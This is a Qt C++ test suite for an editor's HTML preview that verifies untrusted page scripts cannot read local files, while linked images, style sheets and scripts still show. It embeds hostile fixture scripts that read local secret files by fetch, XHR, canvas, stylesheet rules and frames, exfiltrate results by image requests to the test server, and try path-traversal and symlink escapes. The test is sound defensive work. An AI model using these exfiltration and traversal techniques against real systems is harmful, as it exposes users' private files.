// A previewed page is someone else's work: its scripts must not read the user's files and
// send them away, while everything the page links (pictures, style sheets, scripts, local
// and from the web) still shows.

#include "livepreview.h"
#include "localwebserver.h"
#include "previewbrowser.h"
#include "unitsupport.h"

#include <QVBoxLayout>
#include <QWebEnginePage>
#include <QWebEngineView>

#include <memory>
#include <optional>

namespace {

const int engineTimeout = 20000;   // the first page also starts the web engine

// Letters, digits and hyphens pass through encodeURIComponent unchanged, so either secret would
// stand word for word in a request to the server. Two different texts tell a leaked text file from
// a leaked page.
const QByteArray secretText = "SEGRETO-TESTO-4711";
const QByteArray secretPage = "SEGRETO-PAGINA-0815";

// What the page's script may run; report(text) sends text to the test's server.
QByteArray attemptScript(const QByteArray &name, const QByteArray &sameFolder, const QByteArray &elsewhere)
{
    // URL is a placeholder that replace() swaps for a quoted address, so the word must not occur
    // elsewhere in these snippets. Success and failure both call report(), so the server hears of
    // either outcome, and a refusal begins with "rifiutato".
    const QByteArray readByFetch = "fetch(URL).then(r => r.text()).then(t => report(t), e => report('rifiutato ' + e));";
    // A refused request can throw from open() or send(), or fail later through onerror; both ways
    // are reported.
    const QByteArray readByXhr = "try { const x = new XMLHttpRequest(); x.open('GET', URL);"
                                 " x.onload = () => report(x.responseText); x.onerror = () => report('rifiutato');"
                                 " x.send(); } catch (e) { report('rifiutato ' + e); }";
    const QByteArray quotedSame = '\'' + sameFolder + '\'';
    const QByteArray quotedElsewhere = '\'' + elsewhere + '\'';
    QByteArray script;
    if (name == "fetch")
        script = QByteArray(readByFetch).replace("URL", quotedSame);
    else if (name == "xhr")
        script = QByteArray(readByXhr).replace("URL", quotedSame);
    else if (name == "fetch elsewhere")
        script = QByteArray(readByFetch).replace("URL", quotedElsewhere);
    else if (name == "xhr elsewhere")
        script = QByteArray(readByXhr).replace("URL", quotedElsewhere);
    else if (name == "fetch as a frame")
        script = QByteArray(readByFetch).replace("URL", QByteArray(quotedElsewhere).replace("'file:", "'quillora-page:"));
    else if (name == "canvas")
        script = "try { const i = document.getElementById('immagineLocale'); const c = document.createElement('canvas');"
                 " c.width = 7; c.height = 5; const g = c.getContext('2d'); g.drawImage(i, 0, 0);"
                 " report('pixel ' + g.getImageData(0, 0, 1, 1).data.join(',')); } catch (e) { report('rifiutato ' + e); }";
    else if (name == "style sheet rules")
        script = "try { let t = ''; for (const s of document.styleSheets) for (const r of s.cssRules) t += r.cssText;"
                 " report(t); } catch (e) { report('rifiutato ' + e); }";
    else if (name == "frames of one chosen origin") {
        const QByteArray folder = QByteArray(quotedElsewhere).replace("'file://", "").replace("/privato/chiave'", "/pagine/");
        script = "for (const f of ['segreto.htm', 'lettore.htm']) { const e = document.createElement('iframe');"
                 " e.src = 'quillora-page://scelto" + folder + "' + f; document.body.appendChild(e); }";
    } else if (name == "frame")
        script = "const f = document.createElement('iframe'); f.src = 'segreto.htm';"
                 " f.onload = () => { try { report(f.contentDocument.body.innerText); }"
                 " catch (e) { report('rifiutato ' + e); } }; document.body.appendChild(f);";
    // A name that matches no branch gives an empty script. It sends no report, so the test would
    // fail while waiting for one.
    return script;
}

} // namespace

class PreviewSafetyTest : public QObject
{
    Q_OBJECT
private Q_SLOTS:
    void initTestCase();
    void init();
    void cleanup();

    void scriptsCannotReadFiles_data();
    void scriptsCannotReadFiles();
    void localFramesShowButStayClosed_data();
    void localFramesShowButStayClosed();
    void scriptsOnlyFromThePagesFolder_data();
    void scriptsOnlyFromThePagesFolder();
    void refusedLoadsLookTheSame_data();
    void refusedLoadsLookTheSame();
    void picturesAndStyleSheetsFromAbove_data();
    void picturesAndStyleSheetsFromAbove();

private:
    void show(bool live, const QString &path, const QByteArray &text);
    QByteArray pageWith(const QByteArray &script) const;
    QByteArray reportingPage(const QByteArray &body) const;
    void makeScriptsBesideThePage();
    QVariant evaluate(const QString &script);
    QWebEngineView *view() const { return window->findChild<QWebEngineView *>(); }

    std::unique_ptr<QTemporaryDir> config;
    std::unique_ptr<QTemporaryDir> files;
    std::unique_ptr<QWidget> window;
    std::unique_ptr<LocalWebServer> server;
};

void PreviewSafetyTest::initTestCase()
{
    config = TestSupport::isolateFolders();
}

void PreviewSafetyTest::init()
{
    files = std::make_unique<QTemporaryDir>();
    QVERIFY(files->isValid());
    // Started before the files are written, because lettore.htm contains the server's address.
    server = std::make_unique<LocalWebServer>();
    QVERIFY(server->isListening());
    window = std::make_unique<QWidget>();
    window->resize(800, 500);
    // A layout built with a widget as its parent installs itself there; show() relies on it
    // through window->layout().
    new QVBoxLayout(window.get());
    window->show();
    QVERIFY(QTest::qWaitForWindowExposed(window.get()));

    // The page's folder, its own linked files, and secrets beside it and elsewhere.
    QVERIFY(QDir().mkpath(files->filePath(QStringLiteral("pagine"))));
    QVERIFY(QDir().mkpath(files->filePath(QStringLiteral("privato"))));
    // The width of 7 is checked later through naturalWidth, which is 0 for a picture that failed
    // to load. The canvas script uses the same 7 by 5 size.
    QImage picture(7, 5, QImage::Format_RGB32);
    picture.fill(Qt::red);
    QVERIFY(picture.save(files->filePath(QStringLiteral("pagine/immagine.png"))));
    // The first rule colours a paragraph, to show that the sheet is applied. The second has the
    // secret as its selector, so a script able to list the rules would send it to the server.
    TestSupport::writeBytes(files->filePath(QStringLiteral("pagine/stile.css")), "#locale { color: rgb(1, 2, 3); } #" + secretText + " { color: red; }");
    TestSupport::writeBytes(files->filePath(QStringLiteral("pagine/script.js")), "window.scriptLocale = 'caricato';");
    TestSupport::writeBytes(files->filePath(QStringLiteral("pagine/segreto.txt")), secretText);
    TestSupport::writeBytes(files->filePath(QStringLiteral("pagine/segreto.htm")), "<p>" + secretPage + "</p>");
    // Lies outside the page's folder, for the attempts that aim elsewhere; segreto.txt beside the
    // page holds the same text.
    TestSupport::writeBytes(files->filePath(QStringLiteral("privato/chiave")), secretText);
    // A page that reads the first frame beside it, if it can, and tells the server.
    TestSupport::writeBytes(files->filePath(QStringLiteral("pagine/lettore.htm")),
                            "<script>setTimeout(() => { let t; try { t = parent.frames[0].document.body.innerText; }"
                            " catch (e) { t = 'rifiutato ' + e; } new Image().src = '" + server->base()
                            + "/raccolta?r=' + encodeURIComponent(t); }, 1000);</script>");
}

void PreviewSafetyTest::cleanup()
{
    window.reset();   // the web view goes before the application
    // The server and the folder go after the window, whose page may still be asking for them.
    server.reset();
    files.reset();
}

// Shows text, the page of the file at path, in the embedded preview (from the file) or in the
// live preview (from the editor: the file holds something else).
void PreviewSafetyTest::show(bool live, const QString &path, const QByteArray &text)
{
    if (live) {
        // Not saved: the file holds nothing of it.
        TestSupport::writeBytes(path, "<p>vecchio</p>");
        // The function captures copies of text and path because the pane calls it later, on its
        // own schedule. The pane belongs to the window, so window.reset() deletes it.
        auto *pane = new LivePreview([text, path] { return LivePreview::Source{1, text, path}; }, window.get());
        // Set up before the pane is shown, so that an early signal is counted; the wait accepts
        // more than one refresh.
        QSignalSpy refreshed(pane, &LivePreview::refreshed);
        window->layout()->addWidget(pane);
        pane->show();
        QTRY_VERIFY_WITH_TIMEOUT(refreshed.count() >= 1, engineTimeout);
    } else {
        // Here the file itself must hold the page, since navigate() gets nothing but the path.
        TestSupport::writeBytes(path, text);
        auto *browser = new PreviewBrowser(window.get());
        window->layout()->addWidget(browser);
        QSignalSpy finished(browser, &PreviewBrowser::loadFinished);
        browser->navigate(path);
        QTRY_VERIFY_WITH_TIMEOUT(finished.count() >= 1, engineTimeout);
    }
}

QByteArray PreviewSafetyTest::pageWith(const QByteArray &script) const
{
    // Needs a running server, as the address becomes part of the page.
    const QByteArray web = server->base();
    // The page links a style sheet and pictures from disk and from the server, and a script from
    // disk. The attempt waits for the load event, when the pictures and sheets it may want to read
    // are there. An image request carries the report because sending one needs no right to read
    // the reply.
    return "<!DOCTYPE html><html><head><meta charset=\"utf-8\">"
           "<link rel=\"stylesheet\" href=\"stile.css\">"
           "<link rel=\"stylesheet\" href=\"" + web + "/remoto.css\">"
           "<script src=\"script.js\"></script></head><body>"
           "<p id=\"locale\">locale</p><p id=\"remoto\">remoto</p>"
           "<img id=\"immagineLocale\" src=\"immagine.png\">"
           "<img id=\"immagineAssoluta\" src=\""
           + QUrl::fromLocalFile(files->filePath(QStringLiteral("pagine/immagine.png"))).toEncoded() + "\">"
           "<img id=\"immagineRemota\" src=\"" + web + "/foto.png\">"
           "<script>function report(text) { new Image().src = '" + web
           + "/raccolta?r=' + encodeURIComponent(text); }\n"
           "window.addEventListener('load', () => { " + script + " });</script>"
           "</body></html>";
}

// Runs a script in the shown page and waits for its value. A timeout gives a text that matches
// none of the expected values, and toInt() makes 0 of it, so the comparison fails instead of
// hanging.
QVariant PreviewSafetyTest::evaluate(const QString &script)
{
    // Shared with the callback, so an answer that comes after the timeout still has somewhere to
    // go. The optional tells "no answer yet" from a script that returned undefined, which is an
    // invalid QVariant.
    auto answer = std::make_shared<std::optional<QVariant>>();
    view()->page()->runJavaScript(script, [answer](const QVariant &value) { *answer = value; });
    if (!QTest::qWaitFor([&] { return answer->has_value(); }, engineTimeout))
        return QStringLiteral("(no answer)");
    return **answer;
}

void PreviewSafetyTest::scriptsCannotReadFiles_data()
{
    QTest::addColumn<QByteArray>("attempt");
    QTest::addColumn<bool>("live");   // in the live preview, from the editor's text; else from the file
    // Nine attempts in two previews make 18 rows, named like "fetch" and "live, fetch". The names
    // must match those in attemptScript() exactly.
    for (const bool live : {false, true})
        for (const char *name : {"fetch", "xhr", "fetch elsewhere", "xhr elsewhere", "fetch as a frame", "canvas",
                                 "style sheet rules", "frames of one chosen origin", "frame"})
            QTest::addRow("%s%s", live ? "live, " : "", name) << QByteArray(name) << live;
}

void PreviewSafetyTest::scriptsCannotReadFiles()
{
    QFETCH(QByteArray, attempt);
    QFETCH(bool, live);
    // toEncoded() gives the percent-encoded form, ready to go into the script as an address.
    const QByteArray elsewhere = QUrl::fromLocalFile(files->filePath(QStringLiteral("privato/chiave"))).toEncoded();
    // Placed in pagine so that the relative links of the page and the name segreto.txt resolve
    // there.
    const QString path = files->filePath(QStringLiteral("pagine/pagina.htm"));
    const QByteArray text = pageWith(attemptScript(attempt, "segreto.txt", elsewhere));
    show(live, path, text);

    // The script ran and told the server what it got.
    QTRY_VERIFY_WITH_TIMEOUT(server->received("/raccolta"), engineTimeout);
    // The wait above ends at the first report, and a second one could still carry a secret.
    QTest::qWait(300);   // anything else on its way
    const QByteArray requests = server->requestLines().join('\n');
    QVERIFY2(!server->received().contains(secretText), requests.constData());
    QVERIFY2(!server->received().contains(secretPage), requests.constData());
    // Finding no secret isn't enough, as an empty answer would pass too. A canvas that could be
    // read would send pixel values, which contain neither secret, and is caught here.
    QVERIFY2(server->received("/raccolta?r=rifiutato"), requests.constData());   // the page was told no

    // What the page links shows, from disk and from the web.
    QCOMPARE(evaluate(QStringLiteral("document.getElementById('immagineLocale').naturalWidth")).toInt(), 7);
    // The same picture by its complete file address, which must load as the relative one does.
    QCOMPARE(evaluate(QStringLiteral("document.getElementById('immagineAssoluta').naturalWidth")).toInt(), 7);
    QCOMPARE(evaluate(QStringLiteral("document.getElementById('immagineRemota').naturalWidth")).toInt(),
             LocalWebServer::pictureWidth);
    // This colour comes from stile.css, so the sheet is applied even though a script may not list
    // its rules.
    QCOMPARE(evaluate(QStringLiteral("getComputedStyle(document.getElementById('locale')).color")).toString(),
             QStringLiteral("rgb(1, 2, 3)"));
    QCOMPARE(evaluate(QStringLiteral("getComputedStyle(document.getElementById('remoto')).color")).toString(),
             QStringLiteral("rgb(4, 5, 6)"));
    // runJavaScript() works in the page's main world by default, so it sees the variable that
    // script.js set.
    QCOMPARE(evaluate(QStringLiteral("window.scriptLocale")).toString(), QStringLiteral("caricato"));
}

void PreviewSafetyTest::localFramesShowButStayClosed_data()
{
    QTest::addColumn<bool>("live");
    QTest::newRow("embedded") << false;
    QTest::newRow("live") << true;
}

void PreviewSafetyTest::localFramesShowButStayClosed()
{
    QFETCH(bool, live);
    // The frame shows its text and its picture, and tells the server what it could read.
    const QByteArray web = server->base();
    // The frame has its own report() that sends to /dal-frame, which keeps its reports apart from
    // the outer page's under /raccolta.
    TestSupport::writeBytes(files->filePath(QStringLiteral("pagine/cornice.htm")),
                            "<p>" + secretPage + "</p><img id=\"i\" src=\"immagine.png\"><script>"
                            "function report(text) { new Image().src = '" + web + "/dal-frame?r=' + encodeURIComponent(text); }\n"
                            "window.addEventListener('load', () => {"
                            " report('larghezza ' + document.getElementById('i').naturalWidth);"
                            " fetch('segreto.txt').then(r => r.text()).then(t => report(t), e => report('rifiutato'));"
                            " });</script>");
    const QString path = files->filePath(QStringLiteral("pagine/pagina.htm"));
    // "<body>" occurs once in the page, so one frame is put in, ahead of the other content. The
    // outer load event waits for the frame, so the script meets a finished one. For a frame of
    // another origin contentDocument is null, and reading its body throws, which is reported as
    // "rifiutato".
    show(live, path, pageWith("const f = document.getElementById('cornice');"
                              " try { report(f.contentDocument.body.innerText); } catch (e) { report('rifiutato'); }")
                         .replace("<body>", "<body><iframe id=\"cornice\" src=\"cornice.htm\"></iframe>"));

    // encodeURIComponent makes %20 of the space, so "larghezza 7" arrives as larghezza%207: the
    // frame did load the picture 7 pixels wide.
    QTRY_VERIFY_WITH_TIMEOUT(server->received("/dal-frame?r=larghezza%207"), engineTimeout);
    // The frame is refused the text file in its own folder as well, although it may show the
    // picture from there.
    QTRY_VERIFY_WITH_TIMEOUT(server->received("/dal-frame?r=rifiutato"), engineTimeout);
    QTRY_VERIFY_WITH_TIMEOUT(server->received("/raccolta?r=rifiutato"), engineTimeout);
    QTest::qWait(300);   // anything else on its way
    const QByteArray requests = server->requestLines().join('\n');
    // The text could leak through the frame's fetch, the page through the outer script. The frame
    // displays the second secret, but it must not reach the server.
    QVERIFY2(!server->received().contains(secretText), requests.constData());
    QVERIFY2(!server->received().contains(secretPage), requests.constData());
}

// A page whose report(text) sends text to the test's server, and which hands every preference
// a script gives it to report(), as a browser's own preference file would be read.
QByteArray PreviewSafetyTest::reportingPage(const QByteArray &body) const
{
    return "<!DOCTYPE html><html><head><meta charset=\"utf-8\"><script>function report(text) {"
           " new Image().src = '" + server->base() + "/raccolta?r=' + encodeURIComponent(text); }\n"
           "function user_pref(name, value) { report(name + '=' + value); }</script></head><body>"
           + body + "</body></html>";
}

// Preference files in the page's folder, in a folder below it, in a hidden folder below it, and
// outside it: elsewhere on disk, and through a link in the page's folder to a folder outside.
void PreviewSafetyTest::makeScriptsBesideThePage()
{
    QVERIFY(QDir().mkpath(files->filePath(QStringLiteral("pagine/sotto/ancora"))));
    QVERIFY(QDir().mkpath(files->filePath(QStringLiteral("pagine/.nascosta"))));
    TestSupport::writeBytes(files->filePath(QStringLiteral("pagine/preferenze.js")), "user_pref('sito', 'cartella');");
    TestSupport::writeBytes(files->filePath(QStringLiteral("pagine/sotto/ancora/preferenze.js")),
                            "user_pref('sito', 'sottocartella');");
    TestSupport::writeBytes(files->filePath(QStringLiteral("pagine/.nascosta/prefs.js")),
                            "user_pref('password', '" + secretText + "');");
    TestSupport::writeBytes(files->filePath(QStringLiteral("privato/prefs.js")),
                            "user_pref('password', '" + secretText + "');");
    QVERIFY(QFile::link(files->filePath(QStringLiteral("privato")), files->filePath(QStringLiteral("pagine/collegamento"))));
    QVERIFY(QFile::link(files->filePath(QStringLiteral("privato/prefs.js")),
                        files->filePath(QStringLiteral("pagine/sotto/prefs.js"))));
}

void PreviewSafetyTest::scriptsOnlyFromThePagesFolder_data()
{
    // The script's address, with FOLDER for the test's folder; whether it runs, and what it says.
    QTest::addColumn<QByteArray>("source");
    QTest::addColumn<QByteArray>("said");   // empty: it must not run
    QTest::addColumn<bool>("live");
    const struct
    {
        const char *name, *source, *said;
    } rows[] = {
        {"same folder", "preferenze.js", "sito=cartella"},
        {"subfolder", "sotto/ancora/preferenze.js", "sito=sottocartella"},
        {"subfolder, absolute", "file://FOLDER/pagine/sotto/ancora/preferenze.js", "sito=sottocartella"},
        {"file address", "file://FOLDER/privato/prefs.js", ""},
        {"page address", "quillora-page://qualunque/FOLDER/privato/prefs.js", ""},
        {"relative, up", "../privato/prefs.js", ""},
        {"down and up", "sotto/../../privato/prefs.js", ""},
        {"escaped dots", "sotto/%2e%2e/%2E%2E/privato/prefs.js", ""},
        {"linked folder", "collegamento/prefs.js", ""},
        {"linked file", "sotto/prefs.js", ""},
        {"hidden folder", ".nascosta/prefs.js", ""},
    };
    for (const bool live : {false, true})
        for (const auto &row : rows)
            QTest::addRow("%s%s", live ? "live, " : "", row.name)
                << QByteArray(row.source) << QByteArray(row.said) << live;
}

// A page's scripts may come from its own folder and the folders below it, never from anywhere
// else on disk, however the address is written.
void PreviewSafetyTest::scriptsOnlyFromThePagesFolder()
{
    QFETCH(QByteArray, source);
    QFETCH(QByteArray, said);
    QFETCH(bool, live);
    makeScriptsBesideThePage();
    source.replace("FOLDER", QUrl::fromLocalFile(files->path()).path(QUrl::FullyEncoded).toUtf8());
    show(live, files->filePath(QStringLiteral("pagine/pagina.htm")),
         reportingPage("<script src=\"" + source + "\" onload=\"report('caricato')\""
                       " onerror=\"report('errore')\"></script>"));

    const QByteArray event = said.isEmpty() ? "/raccolta?r=errore" : "/raccolta?r=caricato";
    QTRY_VERIFY_WITH_TIMEOUT(server->received(event), engineTimeout);
    QTest::qWait(300);   // anything else on its way
    const QByteArray requests = server->requestLines().join('\n');
    QVERIFY2(!server->received().contains(secretText), requests.constData());
    if (!said.isEmpty())
        QVERIFY2(server->received("/raccolta?r=" + QUrl::toPercentEncoding(said)), requests.constData());
}

void PreviewSafetyTest::refusedLoadsLookTheSame_data()
{
    QTest::addColumn<QByteArray>("element");   // with ADDRESS and EVENTS to fill in
    QTest::addColumn<QByteArray>("scheme");    // how the page writes the addresses
    QTest::addColumn<bool>("live");
    const struct
    {
        const char *name, *element;
    } elements[] = {
        {"script", "<script src=\"ADDRESS\" EVENTS></script>"},
        {"style sheet", "<link rel=\"stylesheet\" href=\"ADDRESS\" EVENTS>"},
        {"object", "<object data=\"ADDRESS\" EVENTS></object>"},
        {"frame", "<iframe src=\"ADDRESS\" EVENTS></iframe>"},
    };
    for (const bool live : {false, true})
        for (const auto &element : elements)
            for (const char *scheme : {"file://", "quillora-page://qualunque", "../.."})
                QTest::addRow("%s%s, %s", live ? "live, " : "", element.name, scheme)
                    << QByteArray(element.element) << QByteArray(scheme) << live;
}

// What a page links from outside its folder and cannot have tells it nothing of what is on
// disk there: an existing file fails, or shows, just as a missing one does.
void PreviewSafetyTest::refusedLoadsLookTheSame()
{
    QFETCH(QByteArray, element);
    QFETCH(QByteArray, scheme);
    QFETCH(bool, live);
    makeScriptsBesideThePage();
    const QByteArray folder = scheme == "../.." ? QByteArray("../../privato")
                                                : scheme + QUrl::fromLocalFile(files->path()).path(QUrl::FullyEncoded).toUtf8() + "/privato";
    QByteArray body;
    for (const char *name : {"prefs.js", "mancante.js"})
        body += QByteArray(element).replace("ADDRESS", QByteArray(folder + '/' + name))
                    .replace("EVENTS", QByteArray("onload=\"report('" + QByteArray(name) + " caricato')\""
                                       " onerror=\"report('" + QByteArray(name) + " errore')\""));
    show(live, files->filePath(QStringLiteral("pagine/sotto/pagina.htm")), reportingPage(body));

    QTRY_VERIFY_WITH_TIMEOUT(server->received("/raccolta?r=mancante.js%20"), engineTimeout);
    QTRY_VERIFY_WITH_TIMEOUT(server->received("/raccolta?r=prefs.js%20"), engineTimeout);
    QTest::qWait(300);   // anything else on its way
    const QByteArray requests = server->requestLines().join('\n');
    QVERIFY2(!server->received().contains(secretText), requests.constData());
    const QByteArray missing = server->received("/raccolta?r=mancante.js%20caricato") ? "caricato" : "errore";
    QVERIFY2(server->received("/raccolta?r=prefs.js%20" + missing), requests.constData());
    QVERIFY2(!server->received("/raccolta?r=prefs.js%20" + QByteArray(missing == "errore" ? "caricato" : "errore")),
             requests.constData());
}

// Pictures and style sheets of the folders above the page's own still show.
void PreviewSafetyTest::picturesAndStyleSheetsFromAbove_data()
{
    QTest::addColumn<bool>("live");
    QTest::newRow("embedded") << false;
    QTest::newRow("live") << true;
}

void PreviewSafetyTest::picturesAndStyleSheetsFromAbove()
{
    QFETCH(bool, live);
    QVERIFY(QDir().mkpath(files->filePath(QStringLiteral("pagine/sotto"))));
    show(live, files->filePath(QStringLiteral("pagine/sotto/pagina.htm")),
         "<!DOCTYPE html><html><head><link rel=\"stylesheet\" href=\"../stile.css\"></head><body>"
         "<p id=\"locale\">locale</p><img id=\"immagine\" src=\"../immagine.png\"></body></html>");
    QTRY_COMPARE_WITH_TIMEOUT(evaluate(QStringLiteral("document.getElementById('immagine').naturalWidth")).toInt(), 7,
                              engineTimeout);
    QCOMPARE(evaluate(QStringLiteral("getComputedStyle(document.getElementById('locale')).color")).toString(),
             QStringLiteral("rgb(1, 2, 3)"));
}

QTEST_MAIN(PreviewSafetyTest)
#include "tst_previewsafety.moc"
